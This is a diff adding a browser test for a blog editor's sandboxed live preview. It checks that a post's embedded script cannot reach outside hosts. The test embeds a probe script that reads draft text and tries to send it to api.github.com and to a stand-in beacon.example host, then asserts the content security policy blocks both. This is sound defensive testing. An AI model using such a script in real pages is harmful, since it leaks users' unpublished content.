@@ -379,5 +379,38 @@ test('the live preview: the whole post in a sandboxed frame styled by /preview.c
     await page.keyboard.press('Escape')
     assert.equal(await page.$eval('#previewSheet', s => s.classList.contains('open')), false)
   })
+
+  await t.test('a post script reaches no host, and images load only from what the post shows', async () => {
+    const asked = []
+    const png = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=', 'base64')
+    const outside = url => ['img.example', 'beacon.example'].includes(url.hostname)
+    await page.route(outside, route => {
+      asked.push(route.request().url())
+      return route.fulfill({ status: 200, headers: { 'Content-Type': 'image/png' }, body: png })
+    })
+    const githubBefore = fake.requests.length
+    await load(page, [
+      { id: 'i', type: 'image', url: 'https://img.example/photos/a&b "1".png', alt: 'Shown' },
+      { id: 't', type: 'text', html: 'Draft <em>text</em> & <b>secrets</b>' },
+      { id: 'r', type: 'raw', content: '<div id="probe"></div><script>(async () => { const out = { blocked: [] }; document.addEventListener("securitypolicyviolation", e => out.blocked.push([e.effectiveDirective, new URL(e.blockedURI).host])); const draft = encodeURIComponent(document.body.innerText.slice(0, 40)); out.fetch = await fetch("https://api.github.com/user?d=" + draft).then(() => "answered", () => "refused"); const beacon = new Image(); beacon.src = "https://beacon.example/b.png?d=" + draft; out.beacon = await new Promise(r => { beacon.onload = () => r("loaded"); beacon.onerror = () => r("blocked") }); setTimeout(() => { document.getElementById("probe").textContent = JSON.stringify(out) }, 100) })()</script>' }
+    ], { title: 'Unpublished' })
+    await page.click('#previewBtn')
+    const probe = page.frameLocator('#previewSheet iframe.pv-iframe').locator('#probe')
+    await probe.filter({ hasText: 'beacon' }).waitFor()
+    const out = JSON.parse(await probe.textContent())
+    assert.deepEqual({ fetch: out.fetch, beacon: out.beacon }, { fetch: 'refused', beacon: 'blocked' })
+    assert.deepEqual(out.blocked.sort(), [['connect-src', 'api.github.com'], ['img-src', 'beacon.example']])
+    // The post's own image is let through (its request may reach the route or,
+    // from the sandboxed frame, go past it), and nothing else left the frame.
+    assert.equal(page.errors.some(e => e.includes("Loading the image 'https://img.example/")), false, JSON.stringify(page.errors))
+    assert.deepEqual(asked.filter(url => url !== 'https://img.example/photos/a&b%20%221%22.png'), [])
+    assert.equal(fake.requests.slice(githubBefore).filter(r => r.path === '/user').length, 0, 'the draft never reached GitHub')
+    await page.unroute(outside)
+    // The frame's refusals are reported on the console; they are the point here.
+    const refusals = page.errors.filter(e => /api\.github\.com\/user\?d=|beacon\.example\/b\.png|ERR_NAME_NOT_RESOLVED/.test(e))
+    assert.ok(refusals.length >= 2, JSON.stringify(page.errors))
+    page.errors.splice(0, page.errors.length, ...page.errors.filter(e => !refusals.includes(e)))
+    await page.keyboard.press('Escape')
+  })
   assert.deepEqual(page.errors, [])
 })
